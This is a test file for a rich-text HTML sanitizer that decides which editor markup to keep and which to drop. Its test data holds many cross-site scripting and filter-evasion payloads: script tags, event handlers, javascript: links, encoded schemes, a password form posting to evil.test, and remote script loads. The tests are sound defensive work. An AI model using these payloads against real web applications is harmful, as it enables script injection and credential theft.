import { isOpenable } from '../native/system-browser.service';
import { MAX_DEPTH, SLICED_ABOVE, cleanRichText, firstDisplay } from './rich-text';

/** The markup as a fragment, to look at what is left. */
function shown(html: string, sanitize: (html: string) => string): HTMLElement {
  const area = document.createElement('div');
  area.innerHTML = sanitize(html);
  return area;
}

/** The complete markup as a fragment. */
async function full(html: string): Promise<HTMLElement> {
  const { full } = await cleanRichText(html);
  return shown(full, (cleaned) => cleaned);
}

/** How deep elements nest under `root`. */
function depth(root: Element): number {
  let deepest = 0;
  const stack: [Element, number][] = [[root, 0]];
  while (stack.length > 0) {
    const [element, level] = stack.pop()!;
    deepest = Math.max(deepest, level);
    for (const child of element.children) {
      stack.push([child, level + 1]);
    }
  }
  return deepest;
}

describe('cleanRichText, complete markup', () => {
  it("keeps what the editor writes: its tags, classes, colours and YouTube's player", async () => {
    const area = await full(
      '<p class="ql-align-center ql-indent-2"><strong>Forte</strong> <em>corsivo</em> <u>sotto</u> ' +
        '<span class="ql-size-large" style="color: rgb(230, 0, 0); background-color: #ff0;">rosso</span></p>' +
        '<ol><li class="ql-indent-1">uno</li></ol><blockquote>citato</blockquote>' +
        '<p><a href="https://example.org/p?a=1" target="_blank" rel="noopener noreferrer">fuori</a></p>' +
        '<iframe class="ql-video" src="https://www.youtube.com/embed/abc123?enablejsapi=1" frameborder="0" allowfullscreen="true"></iframe>',
    );
    expect(area.querySelector('p')?.className).toBe('ql-align-center ql-indent-2');
    const span = area.querySelector('span')!;
    expect(span.className).toBe('ql-size-large');
    expect(span.style.color).toBe('rgb(230, 0, 0)');
    expect(span.style.backgroundColor).toBe('rgb(255, 255, 0)');
    expect(area.querySelector('strong, em, u, ol li, blockquote')).not.toBeNull();
    expect(area.querySelector('a')?.getAttribute('href')).toBe('https://example.org/p?a=1');
    const frame = area.querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe('https://www.youtube.com/embed/abc123?enablejsapi=1');
    expect(frame.hasAttribute('allowfullscreen')).toBe(true);
    expect(frame.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-presentation');
    expect(frame.getAttribute('referrerpolicy')).toBe('strict-origin-when-cross-origin');
  });

  it.each([
    ['a script', '<script>window.hacked = 1</script>', 'script'],
    ['an event handler', '<img src="x.png" onerror="window.hacked = 1">', 'img[onerror]'],
    ['a style sheet', '<style>body { display: none }</style>', 'style'],
    [
      'a form that posts anywhere',
      '<form action="https://evil.test/"><input type="password" name="p"></form>',
      'form, input',
    ],
    ['a button', '<button formaction="https://evil.test/">Invia</button>', 'button'],
    ['a frame of another site', '<iframe src="https://evil.test/"></iframe>', 'iframe'],
    ['a frame of a script address', '<iframe src="javascript:alert(1)"></iframe>', 'iframe'],
    [
      "a foreign frame whose address names YouTube's player",
      '<iframe src="https://evil.test/?u=https://www.youtube.com/embed/abc"></iframe>',
      'iframe',
    ],
    [
      "a foreign frame whose path names YouTube's player",
      '<iframe src="https://evil.test/https://www.youtube.com/embed/abc"></iframe>',
      'iframe',
    ],
    [
      "a frame of a host that begins with YouTube's",
      '<iframe src="https://www.youtube.com.evil.test/embed/abc"></iframe>',
      'iframe',
    ],
    [
      "a frame of YouTube's player behind a user name",
      '<iframe src="https://x@www.youtube.com/embed/abc"></iframe>',
      'iframe',
    ],
    [
      'a frame with its own sandbox rules',
      '<iframe src="https://evil.test/" sandbox="allow-top-navigation"></iframe>',
      'iframe',
    ],
    [
      'an object',
      '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/">',
      'object, embed',
    ],
    ['a link to a script address', '<a href="javascript:window.hacked=1">male</a>', 'a[href*="script" i]'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">', 'meta'],
    ['an SVG with a script', '<svg><script>window.hacked = 1</script></svg>', 'svg, script'],
    ['a class of the app', '<p class="select-modal hidden">x</p>', 'p[class]'],
  ])('drops %s', async (_case, html, selector) => {
    const area = await full(html);
    expect(area.querySelector(selector)).toBeNull();
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });

  it.each([
    ['an overlay over the app', 'position: fixed; inset: 0; z-index: 9999; color: red', 'color: red;'],
    ['a beacon', 'background-image: url(https://evil.test/b.gif); font-weight: bold', 'font-weight: bold;'],
    ['a hidden text', 'display: none; font-style: italic', 'font-style: italic;'],
    ['only foreign properties', 'width: 100vw; height: 100vh', null],
  ])('keeps only the editor’s properties of %s', async (_case, style, kept) => {
    const span = (await full(`<span style="${style}">x</span>`)).querySelector('span')!;
    expect(span.getAttribute('style')).toBe(kept);
  });

  it('gives nothing for an absent or empty text', async () => {
    const texts = await Promise.all([undefined, null, ''].map((html) => cleanRichText(html)));
    expect(texts).toEqual([0, 1, 2].map(() => ({ first: '', full: '' })));
  });
});

describe('cleanRichText, bounded work', () => {
  const nested = (tag: string, levels: number) =>
    `<${tag}>`.repeat(levels) + 'fondo' + `</${tag}>`.repeat(levels);

  it.each([
    ['spans', nested('span', 5000)],
    ['blockquotes', nested('blockquote', 2000)],
    ['bold inside a paragraph', `<p>${nested('b', 5000)}</p>`],
  ])('flattens %s nested deeper than any editor writes, keeping the text', async (_case, html) => {
    const text = await cleanRichText(html);
    for (const display of [text.first, text.full]) {
      const area = shown(display, (cleaned) => cleaned);
      expect(depth(area)).toBeLessThanOrEqual(MAX_DEPTH);
      expect(area.textContent).toBe('fondo');
    }
  });

  it('cleans a long text in slices, yielding between them, to the same result as a short one', async () => {
    const paragraph =
      '<p class="ql-align-center">Riga <span style="color: red">rossa</span><script>x()</script></p>';
    const html = paragraph.repeat(Math.ceil(SLICED_ABOVE / paragraph.length) * 3);
    let ticks = 0;
    const ticker = setInterval(() => ticks++);
    const long = await cleanRichText(html);
    clearInterval(ticker);
    const one = await cleanRichText(paragraph);
    expect(ticks).toBeGreaterThan(0);
    expect(long.full).toBe(one.full.repeat(html.length / paragraph.length));
    expect(long.first).toBe(one.first.repeat(html.length / paragraph.length));
  }, 30_000);

  it('gives as its first display what firstDisplay gives', async () => {
    const html =
      '<p class="ql-indent-1 app"><span style="color: red">a</span><iframe src="https://www.youtube.com/embed/x1"></iframe>' +
      '<a href="https://example.org" onclick="x()">b</a></p>';
    expect((await cleanRichText(html)).first).toBe(firstDisplay(html));
  });
});

describe('cleanRichText, damaged markup', () => {
  const ran = 'window.hacked = 1';
  /** The damage, and whether the text ends in it (a text cut short). */
  const DAMAGED: [name: string, damage: string, atEnd?: boolean][] = [
    ['a tag name broken by a tag', `<scr<b>ipt>${ran}</scr<b>ipt>`],
    ['a tag name broken by a script that never ends', `<<script>script>${ran}`],
    ['a tag name broken by a comment', `<scr<!-- -->ipt>${ran}</script>`],
    [
      'a broken tag name written as text beside a comment',
      '<span>&lt;scr&lt;b&gt;ipt&gt; <!-- nota --></span>',
    ],
    ['a text that reads like a tag beside a comment', '<p>se a &lt;b allora <!-- nota --> b &gt; a</p>'],
    ['an unclosed comment', '<!-- commento mai chiuso'],
    ['an unclosed comment inside a paragraph', '<p>uno <!-- aperto</p>'],
    ['an unclosed CDATA section', '<![CDATA[ dati mai chiusi'],
    ['an unclosed CDATA section inside SVG', '<svg><![CDATA[ dati mai chiusi'],
    ['an unclosed declaration', '<!DOCTYPE html'],
    ['an unclosed processing instruction', '<?xml version="1.0"'],
    ['a stray "<" and ">"', '<p>3 < 4 e 5 > 2, << e >> < p> <3 </ ></p>'],
    ['an unbalanced double quote in an attribute', '<span class="ql-size-large>testo</span>'],
    ['an unbalanced single quote in an attribute', "<a href='https://example.org>collegamento</a>"],
    [
      'an unbalanced quote before other quoted attributes',
      '<span class="ql-size-large>testo</span><p class="ql-align-center">x</p>',
    ],
    ['a tag inside an attribute value', `<span title="<script>${ran}</script>">testo</span>`],
    [
      'a handler inside an attribute value',
      `<a href="https://example.org/<img src=x onerror=${ran}>">link</a>`,
    ],
    ['closing tags with no opening', '</span></p></div></script></b></a></iframe>'],
    ['a style that never ends', '<style>p { color: red }'],
    ['a text area that never ends', '<textarea>scrivi'],
    ['a title that never ends', '<title>titolo'],
    ['a frame that never ends', '<iframe src="https://www.youtube.com/embed/abc">'],
    ['a plain-text element', '<plaintext>testo semplice</plaintext>'],
    ['a script opened again before its end', '<script src="https://evil.test/a.js?<b>"><script>x()</script>'],
    ['a frame opened again before its end', '<iframe src="https://evil.test/ <"><iframe src="x"></iframe>'],
    ['a frameset', '<frameset><frame src="https://evil.test/"></frameset>'],
    ['a template that never ends', '<template><img src="x">'],
    ['a video that never ends', '<video src="x"><source src="y">'],
    ['an audio opened again before its end', '<audio src="x"><audio src="y"></audio>'],
    ['elements left open', '<p><b><i>aperto'],
    ['a text cut in the middle of a start tag', '<a class="ql-size-', true],
    ['a text cut in the middle of an end tag', '<b>forte</b', true],
    ['a text cut in the middle of a tag name', '<spa', true],
  ];
  /** Case `k`'s damage between its two sentences, or after both where the text ends in it. */
  const text = (k: number) => {
    const [, damage, atEnd] = DAMAGED[k];
    const [before, after] = [`<p>Frase ${k} prima.</p>`, `<p>Frase ${k} dopo.</p>`];
    return atEnd ? before + after + damage : before + damage + after;
  };
  /** Every display shows both sentences of each case; nothing of it can run. */
  const expectReadable = (displays: string[], cases: number[]) => {
    for (const display of displays) {
      const area = shown(display, (cleaned) => cleaned);
      const shownText = area.textContent;
      for (const k of cases) {
        expect(shownText).toContain(`Frase ${k} prima.`);
        expect(shownText).toContain(`Frase ${k} dopo.`);
      }
      expect(
        area.querySelector('script, style, textarea, title, plaintext, iframe:not([sandbox]), [onerror]'),
      ).toBeNull();
    }
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  };

  it.each(DAMAGED.map(([name], k) => [name, k]))(
    'keeps the sentences around %s, and nothing runs',
    async (_case, k) => {
      const { first, full } = await cleanRichText(text(k));
      expectReadable([firstDisplay(text(k)), first, full], [k]);
    },
  );

  it('keeps the sentences around each damage in a long text cleaned in slices', async () => {
    const cases = DAMAGED.map((_damage, k) => k);
    const line = '<p>Una riga che riempie il testo lungo.</p>';
    const padding = line.repeat(Math.ceil(SLICED_ABOVE / line.length / cases.length));
    const html = cases.map((k) => padding + text(k)).join('');
    expect(html.length).toBeGreaterThan(SLICED_ABOVE);
    const { first, full } = await cleanRichText(html);
    expectReadable([first, full], cases);
  }, 30_000);
});

describe('cleanRichText, hostile elements in a row', () => {
  /** Filter-evasion payloads in the manner of the well-known cheat sheets, each harmless to its neighbours alone. */
  const PAYLOADS = [
    '<SCRIPT SRC=https://evil.test/x.js></SCRIPT>',
    '<IMG SRC="javascript:alert(\'X\');">',
    '<IMG SRC=JaVaScRiPt:alert(1)>',
    '<IMG SRC=`javascript:alert("dice \'X\'")`>',
    '<a onmouseover="alert(document.cookie)">collegamento</a>',
    '<IMG """><SCRIPT>alert("X")</SCRIPT>"\\>',
    '<IMG SRC=/ onerror="alert(1)"></img>',
    '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)>',
    '<IMG SRC="jav&#x09;ascript:alert(1);">',
    '<SCRIPT/XSS SRC="https://evil.test/x.js"></SCRIPT>',
    '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert(1)>',
    '<<SCRIPT>alert("X");//\\<</SCRIPT>',
    '<SCRIPT SRC=https://evil.test/x.js?< B >',
    '<SCRIPT SRC=//evil.test/.j>',
    '<IMG SRC="`<javascript:alert>`(1)"',
    '<iframe src=https://evil.test/scriptlet.html <',
    '</TITLE><SCRIPT>alert("X");</SCRIPT>',
    '<INPUT TYPE="IMAGE" SRC="javascript:alert(1);">',
    '<STYLE>li {list-style-image: url("javascript:alert(1)");}</STYLE><UL><LI>lista</br>',
    "<svg/onload=alert('X')>",
    '<BGSOUND SRC="javascript:alert(1);">',
    '<LINK REL="stylesheet" HREF="javascript:alert(1);">',
    "<STYLE>@import'https://evil.test/x.css';</STYLE>",
    '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(1);">',
    '<IFRAME SRC="javascript:alert(1);"></IFRAME>',
    '<FRAMESET><FRAME SRC="javascript:alert(1);"></FRAMESET>',
    '<TABLE><TD BACKGROUND="javascript:alert(1)">',
    '<!--[if gte IE 4]><SCRIPT>alert(1);</SCRIPT><![endif]-->',
    '<BASE HREF="javascript:alert(1);//">',
    '<SCRIPT a=">" SRC="https://evil.test/x.js"></SCRIPT>',
  ];
  const SENTENCE = 'Una frase semplice, dopo tutto il resto.';
  const paragraphs = (payloads: string[]) => payloads.map((payload) => `<p>${payload}</p>`).join('');

  it.each([
    ['every payload in its own paragraph', paragraphs(PAYLOADS)],
    ['the payloads side by side', PAYLOADS.join('')],
    ['the payloads in reverse order', paragraphs([...PAYLOADS].reverse())],
  ])('keeps the sentence after %s, in both displays', async (_case, row) => {
    const html = `${row}<p>${SENTENCE}</p>`;
    const { first, full } = await cleanRichText(html);
    for (const display of [firstDisplay(html), first, full]) {
      const area = shown(display, (cleaned) => cleaned);
      expect(area.textContent).toContain(SENTENCE);
      expect(area.querySelector('script, style, iframe, frameset, [onerror], [onmouseover]')).toBeNull();
    }
  });

  it('keeps the sentence beside each payload', async () => {
    const html = PAYLOADS.map((payload, k) => `<p>${payload}</p><p>Frase ${k}.</p>`).join('');
    const text = shown((await cleanRichText(html)).full, (cleaned) => cleaned).textContent;
    expect(PAYLOADS.map((_payload, k) => k).filter((k) => !text.includes(`Frase ${k}.`))).toEqual([]);
  });
});

describe('cleanRichText, attributes and links', () => {
  /** Both displays of a text, as fragments. */
  async function displays(html: string): Promise<HTMLElement[]> {
    const { first, full } = await cleanRichText(html);
    return [firstDisplay(html), first, full].map((display) => shown(display, (cleaned) => cleaned));
  }

  it('drops every attribute outside its own list, those the cleaner would allow by itself included', async () => {
    const html =
      '<p id="a" title="t" dir="rtl" lang="en" hidden tabindex="0" role="button" name="n" data-x="1" ' +
      'aria-hidden="true" popover="auto" draggable="true">testo</p>' +
      '<img src="x.png" alt="" width="10" height="10" loading="lazy" srcset="y.png 2x" usemap="#m">';
    for (const area of await displays(html)) {
      expect(area.querySelector('p')?.getAttributeNames()).toEqual([]);
      expect(area.querySelector('img')?.getAttributeNames().sort()).toEqual(['alt', 'src']);
    }
  });

  it.each([
    ['javascript:', 'javascript:window.hacked=1'],
    ['vbscript:', 'vbscript:msgbox(1)'],
    ['data:', 'data:text/html,x'],
    ['intent:', 'intent://scan/#Intent;scheme=zxing;end'],
    ['market:', 'market://details?id=x'],
    ['sms:', 'sms:+39333'],
  ])('keeps a %s link as one the bridge refuses, in both displays', async (_scheme, href) => {
    for (const area of await displays(`<a href="${href}">collegamento</a>`)) {
      const kept = area.querySelector('a')?.getAttribute('href') ?? '';
      expect(kept).not.toBe('');
      expect(isOpenable(kept)).toBe(false);
    }
  });

  it.each(['https://example.org/a?b=1', 'mailto:anna@example.it', 'tel:+39 333 123', ''])(
    'keeps the link %j as written',
    async (href) => {
      for (const area of await displays(`<a href="${href}">collegamento</a>`)) {
        expect(area.querySelector('a')?.getAttribute('href')).toBe(href);
      }
    },
  );
});

describe('firstDisplay', () => {
  const first = (html: string) => shown(html, firstDisplay);

  it('flattens markup nested deeper than any editor writes', () => {
    const area = first('<span>'.repeat(5000) + 'fondo' + '</span>'.repeat(5000));
    expect(depth(area)).toBeLessThanOrEqual(MAX_DEPTH);
    expect(area.textContent).toBe('fondo');
  });

  it("keeps the editor's tags, classes and links, without inline styles or frames", () => {
    const area = first(
      '<p class="ql-align-center"><strong>Forte</strong> <span class="ql-size-large" style="color: red">rosso</span> ' +
        '<a href="https://example.org/p" target="_blank">fuori</a></p>' +
        '<iframe src="https://www.youtube.com/embed/abc123"></iframe>',
    );
    expect(area.querySelector('p')?.className).toBe('ql-align-center');
    expect(area.querySelector('span')?.className).toBe('ql-size-large');
    expect(area.querySelector('span')?.hasAttribute('style')).toBe(false);
    expect(area.querySelector('a')?.getAttribute('href')).toBe('https://example.org/p');
    expect(area.querySelector('strong')?.textContent).toBe('Forte');
    expect(area.querySelector('iframe')).toBeNull();
  });

  it.each([
    [
      'classes of the app',
      '<div class="pswp pswp--open">x</div><p class="ion-page ql-indent-1">y</p>',
      '.pswp, .ion-page',
    ],
    [
      'tags the editor does not write',
      '<video src="x"><source src="y"></video><details open>d</details>',
      'video, source, details',
    ],
    ['a script', '<script>window.hacked = 1</script>', 'script'],
    ['an event handler', '<img src="x.png" onerror="window.hacked = 1">', 'img[onerror]'],
  ])('drops %s', (_case, html, selector) => {
    expect(first(html).querySelector(selector)).toBeNull();
  });

  it('keeps an editor class beside a dropped one', () => {
    expect(first('<p class="ion-page ql-indent-1">y</p>').querySelector('p')?.className).toBe('ql-indent-1');
  });

  it('gives nothing for an absent or empty text', () => {
    expect([firstDisplay(undefined), firstDisplay(null), firstDisplay('')]).toEqual(['', '', '']);
  });
});
